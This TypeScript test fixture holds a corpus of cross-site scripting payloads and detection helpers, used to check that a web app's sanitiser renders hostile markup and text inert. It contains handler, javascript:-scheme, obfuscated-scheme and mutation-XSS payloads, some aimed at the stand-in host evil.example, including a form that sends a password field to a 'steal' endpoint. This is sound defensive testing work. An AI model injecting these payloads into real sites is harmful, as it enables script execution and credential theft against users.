// The one corpus of hostile markup, for every place that shows what a member or the server wrote.
// Rich text: each fragment tries to run script, send a form, frame or leave the page, or lay itself over
// the app; whatever shows rich text must render each one with nothing run (the canary stays unset) and
// `hostileLeftovers` finding nothing, while ordinary pictures and links remain. Plain text (names, titles,
// comments, chat): each text must show as the characters it is, nothing of it parsed.
// utils/richText.test.ts renders the fragments in jsdom, e2e/center.e2e.ts in Chromium, and
// e2e/markup.e2e.ts writes both through the town server into every page that shows them.

/** A global that any code of the corpus sets when it runs. */
export const CANARY = '__xss'
const run = `window.${CANARY}=1`

export interface HostileFragment {
  name: string
  html: string
  /** Selectors of what must remain after sanitising (an ordinary picture or link, the text around). */
  keeps?: string[]
}

export const HOSTILE_FRAGMENTS: readonly HostileFragment[] = [
  { name: 'a script element', html: `<p>前文</p><script>${run}</script><p>后文</p>`, keeps: ['p'] },
  { name: 'img onerror', html: `<img src="/no-such-picture.png" onerror="${run}" alt="图">`, keeps: ['img[alt="图"]'] },
  { name: 'svg onload', html: `<svg onload="${run}"><circle r="5"></circle></svg>` },
  { name: 'a javascript: link', html: `<a href="javascript:${run}">点我</a>`, keeps: ['a'] },
  { name: 'an entity-encoded javascript: link', html: `<a href="&#106;avascript:${run}">点我</a>` },
  { name: 'a mixed-case javascript: link with spaces', html: `<a href="  JaVaScRiPt:${run}">点我</a>` },
  { name: 'a data: link', html: `<a href="data:text/html,&lt;script&gt;${run}&lt;/script&gt;">点我</a>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="&lt;script&gt;parent.${run}&lt;/script&gt;"></iframe>` },
  { name: 'iframe of another site', html: '<iframe src="https://evil.example/"></iframe>' },
  {
    name: 'a form with a javascript: formaction',
    html: `<form action="https://evil.example/steal"><input name="password" value="1"><button formaction="javascript:${run}">提交</button></form>`,
  },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'base href', html: '<base href="https://evil.example/">' },
  { name: 'a foreign stylesheet', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  {
    name: 'style with a fixed overlay',
    html: '<style>body{display:none}</style><div style="position:fixed;inset:0;z-index:99999;background:red;color:#fff">覆盖全屏</div>',
    keeps: ['div'],
  },
  { name: 'an inline style with url()', html: '<p style="background-image:url(https://evil.example/track.png);color:red">文字</p>', keeps: ['p'] },
  { name: 'the app\'s own overlay class', html: '<div class="van-overlay" id="app">借用样式</div>', keeps: ['div'] },
  { name: 'event attributes', html: `<div onclick="${run}" onmouseover="${run}">文字</div><details open ontoggle="${run}"><summary>x</summary></details>` },
  { name: 'object and embed', html: `<object data="javascript:${run}"></object><embed src="javascript:${run}">` },
  { name: 'media onerror', html: `<video src="/no.mp4" onerror="${run}"></video><audio src="/no.mp3" onerror="${run}"></audio>` },
  { name: 'noscript mutation', html: `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>` },
  {
    name: 'math namespace confusion',
    html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${run}&gt;">`,
  },
  { name: 'svg style mutation', html: `<svg></p><style><a id="</style><img src=1 onerror=${run}>">` },
  { name: 'template content', html: `<template><img src=x onerror="${run}"></template>` },
  {
    name: 'CSS expression() and url(javascript:)',
    html: `<p style="width:expression(${run});background:url(javascript:${run});color:blue">文字</p>`,
    keeps: ['p'],
  },
  { name: 'a javascript: link with a tab and a newline in its scheme', html: `<a href="java&#x09;scr&#x0A;ipt:${run}">点我</a>` },
  { name: 'a vbscript: link', html: '<a href="vbscript:msgbox(1)">点我</a>' },
  { name: 'an svg <use> of a data: document', html: `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='${run}'/&gt;&lt;/svg&gt;#x"/></svg>` },
  { name: 'an svg animation that writes a javascript: href', html: `<svg><a><animate attributeName="href" values="javascript:${run}"/><text x="20" y="20">点我</text></a></svg>` },
  {
    name: 'broken nesting around a handler',
    html: `<p><b>粗<i>斜</p></b>尾<table><td><img src=x onerror=${run}></table><div><p>未闭合`,
    keeps: ['b', 'i'],
  },
  { name: 'title and textarea raw text', html: `<title><img src=x onerror=${run}></title><textarea><img src=x onerror=${run}></textarea>` },
  { name: 'double-encoded entities', html: '<p>&amp;lt;script&amp;gt;文字&amp;lt;/script&amp;gt;</p>', keeps: ['p'] },
  { name: 'DOM clobbering by name', html: '<form name="getElementById"></form><img name="cookie" src="/x.png">' },
  {
    name: 'ordinary content',
    html: '<h2>标题</h2><p>文字<b>加粗</b><a href="https://example.com/page">链接</a></p><img src="/static/image/logo.png" alt="标志">',
    keeps: ['h2', 'b', 'a[href="https://example.com/page"]', 'img[src="/static/image/logo.png"]'],
  },
]

/**
 * Hostile plain text: what a member can type into a name, a title, a comment or a chat line, and what the
 * server may hold in its own names (goods, channels, work items). Shown anywhere, each must read as the
 * characters it is. Shortest first: `hostileText` packs as many as a field takes.
 */
export const HOSTILE_TEXTS: readonly string[] = [
  `<svg onload=${CANARY}=1>`,
  `<svg/onload=${CANARY}=1>`,
  `{{${CANARY}=1}}`,
  '&lt;b&gt;&#60;i&#62;',
  `javascript:${CANARY}=1`,
  `<script>${CANARY}=1</script>`,
  `<img src=x onerror=${CANARY}=1>`,
  `"><a href=javascript:${CANARY}=1>链接</a>`,
  `</textarea><svg/onload=${CANARY}=1>`,
  `<iframe srcdoc="<script>parent.${CANARY}=1</script>">`,
  `{{constructor.constructor('${CANARY}=1')()}}`,
  `<div style="background:url(javascript:${CANARY}=1)">`,
  `<a href="data:text/html,<script>${CANARY}=1</script>">点</a>`,
]

/**
 * Hostile text for a field of at most `max` characters: the corpus's texts from the `from`-th on (going
 * round), as many as fit whole. Different fields take different `from`, so that the corpus spreads.
 */
export function hostileText(max: number, from = 0): string {
  let text = ''
  for (let step = 0; step < HOSTILE_TEXTS.length; step++) {
    const next = HOSTILE_TEXTS[(from + step) % HOSTILE_TEXTS.length]
    if ([...text].length + [...next].length <= max) text += next
  }
  if (!text) throw new RangeError(`no hostile text fits ${max} characters`)
  return text
}

/**
 * What of the corpus came alive anywhere in `document`: a script that is not the app's own, an event
 * handler attribute, a script or data document in a link, a frame of a document given inline, or hostile
 * text in an attribute that is more than a label. [] when the page shows the corpus inert. The app draws
 * no handler attributes and no inline scripts of its own. Self-contained, so that a browser test can hand
 * it to the page as it stands.
 */
export function documentLeftovers(canary: string): string[] {
  const found: string[] = []
  const label = new Set(['alt', 'title', 'aria-label', 'placeholder', 'value'])
  const links = new Set(['href', 'src', 'action', 'formaction', 'data', 'xlink:href', 'poster', 'background', 'srcdoc'])
  const describe = (element: Element) => `<${element.tagName.toLowerCase()}${element.className && typeof element.className === 'string' ? `.${element.className.split(' ')[0]}` : ''}>`
  for (const script of Array.from(document.querySelectorAll('script'))) {
    const src = script.getAttribute('src')
    if (!src || new URL(src, location.href).origin !== location.origin) found.push(`script ${src ?? script.textContent?.slice(0, 60)}`)
  }
  for (const frame of Array.from(document.querySelectorAll('iframe, frame, object, embed'))) {
    const src = frame.getAttribute('src') ?? frame.getAttribute('data') ?? ''
    if (frame.hasAttribute('srcdoc') || !/^https?:/i.test(new URL(src, location.href).protocol)) found.push(`${describe(frame)} of ${src || 'an inline document'}`)
  }
  for (const element of Array.from(document.querySelectorAll('base, meta[http-equiv]'))) found.push(describe(element))
  for (const element of Array.from(document.querySelectorAll('*'))) {
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase()
      const value = Array.from(attribute.value)
        .filter((char) => char.charCodeAt(0) > 32)
        .join('')
        .toLowerCase()
      if (name.startsWith('on')) found.push(`${name} on ${describe(element)}`)
      else if (links.has(name) && /^(javascript|vbscript|data:(text|application))/.test(value)) found.push(`${name}="${attribute.value}" on ${describe(element)}`)
      else if (attribute.value.includes(canary) && !label.has(name)) found.push(`hostile text in ${name} of ${describe(element)}`)
    }
  }
  return found
}

/**
 * What of a fragment should never have survived sanitising, described; [] when the rendered markup is
 * clean. Self-contained, so that a browser test can hand it to the page as it stands.
 */
export function hostileLeftovers(root: ParentNode): string[] {
  const found: string[] = []
  const banned = 'script, style, link, meta, base, form, input, button, iframe, frame, object, embed, svg, math, template, noscript'
  for (const element of Array.from(root.querySelectorAll(banned))) found.push(`<${element.tagName.toLowerCase()}>`)
  for (const element of Array.from(root.querySelectorAll('*'))) {
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase()
      // browsers skip whitespace and control characters inside a scheme
      const value = Array.from(attribute.value)
        .filter((char) => char.charCodeAt(0) > 32)
        .join('')
        .toLowerCase()
      if (name.startsWith('on')) found.push(`${name} on <${element.tagName.toLowerCase()}>`)
      if (['href', 'src', 'action', 'formaction', 'data', 'xlink:href'].includes(name) && /^(javascript|vbscript|data:text)/.test(value)) {
        found.push(`${name}="${attribute.value}"`)
      }
      if (name === 'style' && /position|z-index|url\(/.test(value)) found.push(`style="${attribute.value}"`)
      if (name === 'class' || name === 'id') found.push(`${name}="${attribute.value}"`)
    }
  }
  return found
}
